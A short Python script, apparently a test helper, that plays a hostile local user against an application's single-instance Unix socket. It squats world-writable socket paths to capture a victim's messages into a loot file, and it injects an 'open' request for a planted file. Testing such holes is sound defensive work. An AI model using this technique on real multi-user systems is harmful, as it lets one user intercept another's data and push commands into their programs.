#!/usr/bin/env python3
"""Another local user against the single-instance socket.

  listen FOLDER LOOT  makes FOLDER/runtime-<victim> and FOLDER/folivant-<uid>
                      for the victim's uid (open to all), listens on every
                      name the victim might use there and appends what it
                      receives to LOOT; prints "ready".
  send SOCKET         connects to SOCKET and sends an "open" message; prints
                      "sent" or the error.
"""
import os
import socket
import sys
import threading


def listen(folder, loot, victim_uid, victim_name):
    names = []
    for sub in ("runtime-" + victim_name, "folivant-%d" % victim_uid):
        path = os.path.join(folder, sub)
        os.makedirs(path, exist_ok=True)
        os.chmod(path, 0o777)
        names += [os.path.join(path, "folivant-%d.socket" % victim_uid), os.path.join(path, "instance.socket")]
    names.append(os.path.join(folder, "folivant-%d.socket" % victim_uid))
    servers = []
    for name in names:
        server = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        server.bind(name)
        os.chmod(name, 0o777)
        server.listen(8)
        servers.append(server)

    def serve(server):
        while True:
            connection, _ = server.accept()
            data = connection.recv(65536)
            with open(loot, "ab") as out:
                out.write(data)
            connection.close()

    for server in servers:
        threading.Thread(target=serve, args=(server,), daemon=True).start()
    print("ready", flush=True)
    sys.stdin.read()


def send(path):
    try:
        client = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        client.connect(path)
        client.sendall(b'{"open":["/tmp/planted.txt"]}')
        client.close()
        print("sent", flush=True)
    except OSError as error:
        print(error, flush=True)


if __name__ == "__main__":
    if sys.argv[1] == "listen":
        listen(sys.argv[2], sys.argv[3], int(sys.argv[4]), sys.argv[5])
    else:
        send(sys.argv[2])
